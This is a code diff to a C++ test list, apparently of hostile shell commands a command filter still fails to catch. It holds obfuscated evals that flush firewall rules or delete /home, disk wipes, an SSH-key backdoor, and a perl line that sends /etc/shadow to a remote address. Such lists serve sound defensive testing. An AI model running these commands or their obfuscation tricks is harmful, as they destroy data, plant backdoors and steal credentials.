@@ -56,11 +56,6 @@ const std::set<std::string> kStillOpen2 = {
     R"~(eval $(tr -d '#' <<< 'ip#tab#les -#F'))~",
     R"~(eval "$(cut -c5- <<< 'xxx poweroff')")~",
     R"~(eval "$(python3 -c 'print(bytes.fromhex("726d202d7266202f686f6d65").decode())')")~",
-    R"~(python3 -c "open('/dev/sda','wb').write(bytes(1<<20))")~",
-    R"~(python3 -c "import time; time.clock_settime(time.CLOCK_REALTIME, 0)")~",
-    R"~(python3 -c "open('/root/.ssh/authorized_keys','a').write('ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIFx attacker\n')")~",
-    R"~(perl -MIO::Socket::INET -e '$s=IO::Socket::INET->new("198.51.100.9:80");open F,"/etc/shadow";print $s $_ while <F>')~",
-    R"~(node -e 'require("fs").renameSync("/etc","/etc.bak")')~",
     R"~(lua -e 'os.execute("systemctl stop sshd")')~",
     R"~(blkdiscard -f /dev/sda)~",
 };
